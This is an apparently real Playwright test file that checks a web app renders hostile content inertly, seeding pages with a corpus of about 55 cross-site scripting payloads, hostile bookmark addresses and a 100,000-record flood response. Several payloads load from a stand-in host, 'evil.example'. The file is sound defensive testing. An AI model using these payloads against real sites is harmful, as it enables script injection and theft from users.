/*
 * Feeds script-bearing markup, odd addresses and an oversized answer to the app in a real browser
 * and asserts that it all stays plain content. The tests start from seeded pages, or from pages
 * they create through the signed service calls and delete at the end. Where the answer itself must
 * be unusual, a route rewrites or replaces what the service sends for the page's list. Evidence
 * comes from the record that `watch` fills, from a scan of the rendered list, and from the
 * addresses handed to the system browser. Watching and routing have to be set up before the page
 * is opened.
 */
import type { Page } from '@playwright/test';
import { expectAccessible } from './accessibility';
import { expect, pageWithItems, signedSend, test } from './fixtures';
import { item, openPage, scrollDown, scrollTo } from './pageScreen';

/**
 * One string serves both sides: the payloads call this global by name, and `watch` exposes a
 * function under the same name. The argument tells which payload ran.
 */
const PWN = '__quorvPwned';
/**
 * A host under the reserved `.example` domain. Requests to it count as foreign in `watch`, which
 * also aborts them.
 */
const EVIL = 'evil.example';

/** Script payloads: each calls the page's alarm, sets the flag, opens a dialog or loads from another host, if it ever runs. */
const PAYLOADS = [
  `<script>${PWN}(1)</script>`,
  `<script src="https://${EVIL}/x.js"></script>`,
  `<img src=x onerror=${PWN}(2)>`,
  `<img src="https://${EVIL}/pixel.png">`,
  `<svg onload=${PWN}(3)>`,
  `<svg><script>${PWN}(4)</script></svg>`,
  `<svg><image href="https://${EVIL}/i.png"/></svg>`,
  `<svg><a xlink:href="javascript:${PWN}(5)"><text y="20">x</text></a></svg>`,
  `<iframe src="javascript:${PWN}(6)"></iframe>`,
  `<iframe srcdoc="<script>parent.${PWN}(7)</script>"></iframe>`,
  `<iframe src="https://${EVIL}/"></iframe>`,
  `<object data="https://${EVIL}/o.swf"></object>`,
  `<embed src="https://${EVIL}/e.swf">`,
  `<body onload=${PWN}(8)>`,
  `<details open ontoggle=${PWN}(9)>`,
  `<input autofocus onfocus=${PWN}(10)>`,
  `<select autofocus onfocus=${PWN}(11)></select>`,
  `<textarea autofocus onfocus=${PWN}(12)></textarea>`,
  `<video poster="https://${EVIL}/p.png"><source onerror=${PWN}(13)></video>`,
  `<audio src=x onerror=${PWN}(14)></audio>`,
  `<marquee onstart=${PWN}(15)>x</marquee>`,
  `<p onmouseover=${PWN}(16) onclick=${PWN}(16)>touch me</p>`,
  `<a href="javascript:${PWN}(17)">link</a>`,
  `<a href="JaVaScRiPt:${PWN}(18)">link</a>`,
  `<a href=" javascript:${PWN}(19)">link</a>`,
  `<a href="&#106;avascript:${PWN}(20)">link</a>`,
  `<a href="jav&#x09;ascript:${PWN}(21)">link</a>`,
  `<a href="data:text/html,<script>${PWN}(22)</script>">link</a>`,
  `<a href="vbscript:${PWN}(23)">link</a>`,
  `<a href="https://www.example.com/" onclick="${PWN}(24)">link</a>`,
  `<a href="https://www.example.com/" ping="https://${EVIL}/ping">link</a>`,
  `<form action="https://${EVIL}/"><button>send</button></form>`,
  `<button formaction="javascript:${PWN}(25)">x</button>`,
  `<link rel="stylesheet" href="https://${EVIL}/s.css">`,
  `<meta http-equiv="refresh" content="0;url=https://${EVIL}/">`,
  `<base href="https://${EVIL}/">`,
  `<style>@import "https://${EVIL}/i.css"; body { background: url(https://${EVIL}/b.png) }</style>`,
  `<p style="background:url(https://${EVIL}/bg.png)">styled</p>`,
  `<div style="width: expression(${PWN}(26))">x</div>`,
  `<noscript><p title="</noscript><img src=x onerror=${PWN}(27)>">`,
  `<svg><style><img src=x onerror=${PWN}(28)></style></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}(29)>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${PWN}(30)>`,
  `<template><img src=x onerror=${PWN}(31)></template>`,
  `<img src="x" id="__quorvUnsafe" name="__quorvUnsafe">`,
  `<a id="${PWN}" href="https://www.example.com/">clobber</a>`,
  `"><img src=x onerror=${PWN}(32)>`,
  `'><svg onload=${PWN}(33)>`,
  `</h2><script>${PWN}(34)</script>`,
  `\${${PWN}(35)}`,
  `{{constructor.constructor('${PWN}(36)')()}}`,
  `<img src=x onerror="alert(37)">`,
  `<script>window.__quorvUnsafe = true</script>`,
  `<isindex type=image src=1 onerror=${PWN}(38)>`,
  `<x onclick=${PWN}(39)>tap</x>`,
];

/** Web addresses for bookmarks: the service keeps only http and https pages, serialised as the URL parser has them. */
const ADDRESSES = [
  `https://www.example.com/"><script>${PWN}(40)</script>`,
  `https://www.example.com/?q=<img src=x onerror=${PWN}(41)>`,
  `https://www.example.com/#"><svg onload=${PWN}(42)>`,
  `https://www.example.com/'onmouseover='${PWN}(43)`,
  `http://www.example.com/a%22%3E%3Cscript%3E${PWN}(44)%3C/script%3E`,
  `https://www.example.com/javascript:${PWN}(45)`,
];

/**
 * Signs collected while a test runs. Three empty arrays mean that nothing was noticed, so the
 * tests compare the whole object at once and a failure prints what turned up.
 */
interface Watch {
  alarms: string[];
  dialogs: string[];
  foreign: string[];
}

/** Watches for any sign of a payload having run: the alarm called, a dialog, a request to any other host. */
async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { alarms: [], dialogs: [], foreign: [] };
  // Playwright puts the function on the window of every frame and keeps it across navigations, so
  // a payload inside an iframe can reach it too. A run of payload 2 would leave '2' in `alarms`.
  await page.exposeFunction(PWN, (n: unknown) => seen.alarms.push(String(n)));
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    // Once a dialog listener is registered, Playwright leaves the dialog open until it is handled,
    // and the page would hang on it.
    void dialog.dismiss();
  });
  page.on('request', (request) => {
    // A `data:` URL has an empty host name and would count as foreign without the exception,
    // although it loads nothing from the network.
    if (new URL(request.url()).hostname !== '127.0.0.1' && !request.url().startsWith('data:')) seen.foreign.push(request.url());
  });
  // Whatever would leave goes nowhere.
  await page.route((url) => url.hostname !== '127.0.0.1', (route) => route.abort());
  // The arrays are still being filled after this returns: the listeners push into the same object,
  // so it must be read at the end of a test.
  return seen;
}

/**
 * Scrolls through the whole list; on the way every item is unfolded and every link and source in it
 * tapped. The titles of the items it met.
 */
async function renderEverything(page: Page): Promise<Set<string>> {
  // A set, because an item can still be in the list at the next scroll stop and is then met again.
  const titles = new Set<string>();
  const touchAll = async () => {
    const seen = await page.evaluate(() => {
      // Unfolding comes first, so that the query for links below runs on the unfolded items.
      for (const more of document.querySelectorAll<HTMLElement>('.mb-list .mb-more')) more.click();
      // `querySelectorAll` gives a fixed list, so a click that changes the page does not disturb
      // the loop.
      for (const link of document.querySelectorAll<HTMLElement>('.mb-list a, .mb-list .mb-source, .mb-list .mb-text, .mb-list .mb-title')) {
        link.click();
        // A scripted click moves no pointer, so handlers for `mouseover` need an event of their
        // own. It bubbles to reach those on ancestors as well.
        link.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
      }
      return [...document.querySelectorAll('.mb-list .mb-title')].map((el) => el.textContent ?? '');
    });
    seen.forEach((title) => titles.add(title));
  };
  await scrollDown(page, { each: touchAll });
  return titles;
}

/** What the list holds that no formatted text may bring: active elements, handlers, styles, other addresses. */
function unsafeMarkup(page: Page): Promise<string[]> {
  // The function runs inside the page and can use nothing from this module; only the strings it
  // returns come back.
  return page.evaluate(() => {
    const found: string[] = [];
    // A missing list throws here instead of passing as a list with nothing in it.
    const list = document.querySelector('.mb-list')!;
    for (const el of list.querySelectorAll('script, style, iframe, object, embed, img, svg, math, form, input, select, textarea, video, audio, link, meta, base, template, noscript')) {
      // The one exception is an `svg` inside a button, as an icon would be. Any other listed
      // element is reported even there, cut to 80 characters to keep the failure readable.
      if (!el.closest('button') || el.tagName !== 'svg') found.push(el.outerHTML.slice(0, 80));
    }
    for (const el of list.querySelectorAll('.mb-text *')) {
      // Within formatted text `href` is the only attribute let through; its value is checked in
      // the next loop.
      for (const attr of el.attributes) if (attr.name !== 'href') found.push(`${el.tagName} ${attr.name}`);
    }
    for (const a of list.querySelectorAll('a[href]')) {
      // The scheme is read from the attribute as written, not from the resolved `a.href`, so a
      // relative address is reported as well.
      if (!/^(https?|mailto):/.test(a.getAttribute('href')!)) found.push(`href ${a.getAttribute('href')}`);
    }
    return found;
  });
}

test.describe('hostile content', () => {
  // The corpus is long, and every item of it is unfolded and tapped.
  test.describe.configure({ timeout: 60_000 });

  // `markup` is what must be in the page after rendering, not what was stored. An `<a>` without
  // `href` in it is a link whose text stayed while its address did not; tapping it must open
  // nothing.
  const seeded = [
    {
      page: 'Fundstücke aus dem Netz',
      title: 'Aus einer fremden Quelle eingefügt',
      markup: '<p>Stollen braucht <strong>drei Wochen</strong> Ruhe.</p><p><a>Rezept öffnen</a> oder <a>hier</a> oder <a>da</a>.</p><p>Mit Puderzucker bestäuben.</p>',
      links: ['Rezept öffnen', 'hier', 'da'],
    },
    {
      page: 'Omas Backbuch',
      title: 'Omas Notizzettel (importiert)',
      markup: '<p>Aus dem alten Heft: <a href="https://www.example.com/heft/seite-12">Seite 12</a>.</p><p>Zucker langsam karamellisieren. <a>Mehr</a></p>',
      links: ['Seite 12', 'Mehr'],
    },
  ];
  for (const { page: pageTitle, title, markup, links } of seeded) {
    test(`the seeded "${title}" renders inert; of its links only the http one opens`, async ({ app, page, demoTokenRecord }) => {
      // Must come before `openPage`, or whatever happens during loading would go unnoticed.
      const seen = await watch(page);
      await openPage(app, page, demoTokenRecord, pageTitle);
      const text = page.locator('.mb-item').filter({ hasText: title }).locator('.mb-text');
      await scrollTo(page, text);
      // Comment nodes are dropped so that only elements and text are compared.
      expect(await text.evaluate((el) => el.innerHTML.replace(/<!--[^>]*-->/g, ''))).toBe(markup);
      // Found by text rather than by role, because an `<a>` without `href` does not have the link
      // role. `exact` keeps short names such as 'da' from matching as part of longer text.
      for (const name of links) await text.getByText(name, { exact: true }).tap();
      await text.locator('p').last().hover();
      await expect.poll(() => app.device((d) => d.systemBrowser.opened)).toEqual(pageTitle === 'Omas Backbuch' ? ['https://www.example.com/heft/seite-12'] : []);
      await expect(page.locator('.mb-list')).toBeVisible();
      expect(await unsafeMarkup(page)).toEqual([]);
      expect(await page.evaluate(() => (window as { __quorvUnsafe?: unknown }).__quorvUnsafe)).toBeUndefined();
      expect(seen).toEqual({ alarms: [], dialogs: [], foreign: [] });
    });
  }

  test('links of every allowed kind open through the system', async ({ app, page, demoTokenRecord }) => {
    await openPage(app, page, demoTokenRecord, 'Fundstücke aus dem Netz');
    const links = page.locator('.mb-item').filter({ hasText: 'Links aller Art' }).locator('.mb-text');
    await scrollTo(page, links);
    // Here the link role is part of the check: it is there only if the `href` survived rendering.
    // The opened addresses below must come in the order of these taps.
    for (const name of ['der alten Seite', 'der neuen Seite', 'per E-Mail an Anna']) await links.getByRole('link', { name }).tap();
    await expect.poll(() => app.device((d) => d.systemBrowser.opened)).toEqual([
      'http://www.example.com/alt/stollen',
      'https://www.example.org/neu/stollen',
      'mailto:anna@example.com?subject=Stollen',
    ]);
  });

  test(`${PAYLOADS.length} script payloads in titles, texts, formatted texts and addresses render inert`, async ({ app, page, writerTokenRecord }) => {
    // Keeps the corpus from shrinking unnoticed.
    expect(PAYLOADS.length).toBeGreaterThanOrEqual(50);
    // The time stamp sets this page apart from one left by an earlier run, since the page is
    // opened by its title.
    const title = `Payloads ${Date.now()}`;
    const token = JSON.parse(writerTokenRecord);
    const id = await pageWithItems(token, title, [
      ...ADDRESSES.map((url) => ({ url })),
      ...PAYLOADS.map((payload, i) => ({ title: `${i}: ${payload}`, text: payload })),
    ]);
    // The service takes no markup from a client: the payloads reach the formatted texts through the
    // service's own answer, as markup imported from elsewhere would.
    await page.route(new RegExp(`/1\\.0/pages/${id}/mbs(\\?.*)?$`), async (route) => {
      // Fetches the real answer, so the ids and the other fields stay those of the stored items.
      const response = await route.fetch();
      const body = (await response.json()) as { data: Array<Record<string, unknown>> };
      // every other one: the others stay plain texts
      for (const mb of body.data) if (mb.type === 'text' && Number(String(mb.title).split(':')[0]) % 2 === 0) mb.html = mb.text;
      // Status and headers are kept from the real response; only the body is replaced.
      await route.fulfill({ response, json: body });
    });
    const seen = await watch(page);
    await openPage(app, page, writerTokenRecord, title);
    await expect(page.locator('.mb-list .mb-item').first()).toBeVisible();
    const titles = await renderEverything(page);

    // every item was there, titled with its payload as text
    expect(PAYLOADS.filter((payload, i) => !titles.has(`${i}: ${payload}`))).toEqual([]);
    // The bookmarks were sent without a title and show their host name instead. All six addresses
    // share one host, so the set holds it once.
    expect(titles).toContain('www.example.com');
    expect(await unsafeMarkup(page)).toEqual([]);
    const opened = await app.device((d) => d.systemBrowser.opened);
    // Only the scheme matters here, since tapping ordinary web links may well have opened them.
    expect(opened.filter((address) => !/^(https?|mailto):/.test(address))).toEqual([]);
    // Two kinds of payload would show here: a script that sets the flag, and an element whose `id`
    // or `name` is the flag's, which browsers expose as a property of `window`.
    expect(await page.evaluate(() => (window as { __quorvUnsafe?: unknown }).__quorvUnsafe)).toBeUndefined();
    expect(seen).toEqual({ alarms: [], dialogs: [], foreign: [] });
    // gone again, so that the lists of demo's pages stay as the other tests expect them
    expect((await signedSend(token, 'DELETE', `/pages/${id}`)).status).toBe(204);
  });
});

test('a page whose list answer holds 100,000 records for five asked stays usable', async ({ app, page, writerTokenRecord }) => {
  const title = `Flut ${Date.now()}`;
  const token = JSON.parse(writerTokenRecord);
  // The page has to exist to be opened by its title, but its one real item never shows, because
  // the route below answers in place of the service.
  const id = await pageWithItems(token, title, [{ title: 'echt', text: 'echt' }]);
  // 200,000 times 5 characters plus 4 make 1,000,004, far above the length at which the shown text
  // is cut.
  const text = `${'Teig '.repeat(200_000)}Ende`;
  const data = Array.from({ length: 100_000 }, (_, i) => ({ id: `flood${i}`, type: 'text', title: `Nummer ${i}`, text: i === 0 ? text : 'kurz' }));
  // The pattern allows a query after `mbs` but no longer path, so other requests for the page
  // still reach the service.
  await page.route(new RegExp(`/1\\.0/pages/${id}/mbs(\\?.*)?$`), (route) => route.fulfill({ json: { data, paging: { next_url: null } } }));
  await openPage(app, page, writerTokenRecord, title);

  const first = item(page, 'Nummer 0');
  await expect(first).toBeVisible();
  const shown = await first.locator('.mb-text').textContent();
  // 100,000 characters of the text plus the ellipsis. A missing text gives two undefined values
  // and fails too.
  expect([shown?.length, shown?.endsWith('…')]).toEqual([100_001, true]);
  await first.getByRole('button', { name: 'Mehr anzeigen' }).tap();
  await expect(first.locator('.mb-more-area')).toBeVisible();
  await expectAccessible(page, 'a page of a flooding answer');
  // Exactly one line: the excess is reported once for the answer, not once per record.
  expect(app.consoleLines.filter((line) => line.includes('100000 records'))).toHaveLength(1);
  expect((await signedSend(token, 'DELETE', `/pages/${id}`)).status).toBe(204);
});
